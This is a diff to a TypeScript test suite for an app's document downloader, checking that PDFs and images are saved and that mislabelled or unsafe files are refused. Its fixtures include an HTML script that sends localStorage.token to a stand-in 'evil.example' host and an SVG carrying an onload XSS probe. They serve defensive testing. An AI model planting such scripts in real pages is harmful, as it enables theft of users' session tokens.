@@ -3,7 +3,7 @@ import { beforeEach, describe, expect, it, vi } from 'vitest';
 import { server } from '../../mocks/node';
 import { installPlatform } from '../platform';
 import { createMemoryPlatform } from '../platform/memory';
-import { DocumentHelper, documentFileName } from './document_helper';
+import { DocumentHelper, RefusedDocument, documentFileName } from './document_helper';
 
 let memory: ReturnType<typeof createMemoryPlatform>;
 
@@ -14,6 +14,13 @@ beforeEach(() => {
 });
 
 const pdfBytes = new TextEncoder().encode('%PDF-1.4 tiny');
+
+/** `length` bytes of `fill` that begin as a PDF does. */
+function pdfStart(length: number, fill: number): Uint8Array {
+  const bytes = new Uint8Array(length).fill(fill);
+  bytes.set(new TextEncoder().encode('%PDF-'));
+  return bytes;
+}
 
 function serveDocuments(status = 200) {
   const requests: string[] = [];
@@ -51,7 +58,7 @@ describe('DocumentHelper.loadAndSavePdfFromNetwork', () => {
   });
 
   it('tells the progress of the download, chunk by chunk', async () => {
-    const chunks = [new Uint8Array(600).fill(1), new Uint8Array(400).fill(2)];
+    const chunks = [pdfStart(600, 1), new Uint8Array(400).fill(2)];
     server.use(
       http.get('https://files.example.com/*', () => {
         const body = new ReadableStream<Uint8Array>({
@@ -168,7 +175,7 @@ describe('DocumentHelper.loadPdfFromNetwork', () => {
     ['with a length', { 'Content-Type': 'application/pdf', 'Content-Length': '2048' }, 2048],
     ['without a length', { 'Content-Type': 'application/pdf' }, null],
   ])('hands back the bytes received %s, chunk by chunk, and keeps no file', async (_, headers, total) => {
-    const chunks = [new Uint8Array(512).fill(7), new Uint8Array(1536).fill(9)];
+    const chunks = [pdfStart(512, 7), new Uint8Array(1536).fill(9)];
     const requests = serveChunks(chunks, headers);
     const progress = vi.fn();
 
@@ -179,7 +186,8 @@ describe('DocumentHelper.loadPdfFromNetwork', () => {
 
     expect(requests).toEqual(['https://files.example.com/lessons/5.pdf']);
     expect(bytes.length).toBe(2048);
-    expect([bytes[0], bytes[511], bytes[512], bytes[2047]]).toEqual([7, 7, 9, 9]);
+    expect(new TextDecoder().decode(bytes.subarray(0, 5))).toBe('%PDF-');
+    expect([bytes[5], bytes[511], bytes[512], bytes[2047]]).toEqual([7, 7, 9, 9]);
     expect(progress.mock.calls.map(([p]) => p)).toEqual([
       { bytes: 512, total },
       { bytes: 2048, total },
@@ -202,5 +210,95 @@ describe('DocumentHelper.loadPdfFromNetwork', () => {
     const fetchSpy = vi.spyOn(globalThis, 'fetch');
     await expect(new DocumentHelper().loadPdfFromNetwork(url)).rejects.toThrow();
     expect(fetchSpy).not.toHaveBeenCalled();
+  });
+});
+
+describe('the documents the app takes', () => {
+  const bytes = (...parts: (string | number[])[]) =>
+    Uint8Array.from(parts.flatMap((p) => (typeof p === 'string' ? [...new TextEncoder().encode(p)] : p)));
+  const PDF = bytes('%PDF-1.7\n%\u00e2\u00e3\n1 0 obj');
+  const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'IHDR');
+  const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'JFIF');
+  const GIF = bytes('GIF89a', [1, 0, 1, 0]);
+  const WEBP = bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 ');
+  const HTML = bytes('<!doctype html><script>fetch("//evil.example/?t="+localStorage.token)</script>');
+  const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');
+
+  /** Serves `body` at every address of the documents host, under the type a server might claim. */
+  function serve(body: Uint8Array, claimed: string) {
+    server.use(
+      http.get(
+        'https://files.example.com/*',
+        () => new HttpResponse(body.slice(), { headers: { 'Content-Type': claimed } }),
+      ),
+    );
+  }
+
+  it.each<[string, string, Uint8Array, string, { name: string; mimeType: string } | null]>([
+    ['a PDF', 'notes.pdf', PDF, 'application/pdf', { name: 'notes.pdf', mimeType: 'application/pdf' }],
+    ['a PNG', 'circuit.png', PNG, 'image/png', { name: 'circuit.png', mimeType: 'image/png' }],
+    ['a JPEG', 'answer.jpeg', JPEG, 'image/jpeg', { name: 'answer.jpeg', mimeType: 'image/jpeg' }],
+    ['a JPEG in capitals', 'scan.JPG', JPEG, '', { name: 'scan.jpg', mimeType: 'image/jpeg' }],
+    ['a GIF', 'graph.gif', GIF, 'image/gif', { name: 'graph.gif', mimeType: 'image/gif' }],
+    ['a WebP', 'board.webp', WEBP, 'image/webp', { name: 'board.webp', mimeType: 'image/webp' }],
+    [
+      'a PDF without an extension',
+      'handout',
+      PDF,
+      'text/html',
+      { name: 'handout.pdf', mimeType: 'application/pdf' },
+    ],
+    ['an HTML page named .pdf', 'summary.pdf', HTML, 'application/pdf', null],
+    ['a PDF named .html', 'lesson.html', PDF, 'text/html', null],
+    ['a PNG named .jpg', 'photo.jpg', PNG, 'image/jpeg', null],
+    ['an SVG picture', 'diagram.svg', SVG, 'image/svg+xml', null],
+    ['a text file', 'notes.txt', bytes('Chapter 1: forces and motion'), 'text/plain', null],
+    ['a text file named .pdf', 'notes.pdf', bytes('%PDF'), 'application/pdf', null],
+    ['an empty body', 'empty.pdf', new Uint8Array(0), 'application/pdf', null],
+  ])('%s (%s) is saved as decided, or refused and nothing kept', async (_, name, body, claimed, expected) => {
+    serve(body, claimed);
+    const helper = new DocumentHelper();
+    const saving = helper.loadAndSavePdfFromNetwork(`https://files.example.com/docs/${name}`);
+
+    if (expected === null) {
+      await expect(saving).rejects.toBeInstanceOf(RefusedDocument);
+      expect(memory.control.files()).toEqual([]);
+      return;
+    }
+    const saved = await saving;
+    expect(saved).toMatchObject(expected);
+    expect(memory.control.files().map((f) => [f.folder, f.name, f.size])).toEqual([
+      ['lumarestDoc', expected.name, body.length],
+    ]);
+    const stored = await memory.files.read('lumarestDoc', expected.name);
+    expect(new Uint8Array(await stored!.arrayBuffer())).toEqual(body);
+    await helper.openFile(saved);
+    expect(memory.control.openedFiles()).toEqual([{ uri: saved.uri, mimeType: expected.mimeType }]);
+  });
+
+  it.each<[string, string, Uint8Array, string | null]>([
+    ['a PDF', 'notes.pdf', PDF, 'notes.pdf'],
+    ['an HTML page named .pdf', 'notes.pdf', HTML, null],
+    ['a PNG named .pdf', 'notes.pdf', PNG, null],
+    ['a PDF named .html', 'lesson.html', PDF, null],
+  ])('storing %s as %s writes it only when it is taken', async (_, name, body, savedAs) => {
+    const storing = new DocumentHelper().storeFile(body.slice(), name);
+    if (savedAs === null) await expect(storing).rejects.toBeInstanceOf(RefusedDocument);
+    else expect((await storing).name).toBe(savedAs);
+    expect(memory.control.files().map((f) => f.name)).toEqual(savedAs === null ? [] : [savedAs]);
+  });
+
+  it.each<[string, string, Uint8Array, boolean]>([
+    ['a PDF', 'lesson.pdf', PDF, true],
+    ['an HTML page named .pdf', 'lesson.pdf', HTML, false],
+    ['a picture', 'lesson.png', PNG, false],
+    ['a PDF named .html', 'lesson.html', PDF, false],
+    ['an empty body', 'lesson.pdf', new Uint8Array(0), false],
+  ])('the viewer takes %s (%s) only when it is a PDF', async (_, name, body, shown) => {
+    serve(body, 'application/pdf');
+    const showing = new DocumentHelper().loadPdfFromNetwork(`https://files.example.com/lessons/${name}`);
+    if (shown) expect(await showing).toEqual(body);
+    else await expect(showing).rejects.toBeInstanceOf(RefusedDocument);
+    expect(memory.control.files()).toEqual([]);
   });
 });
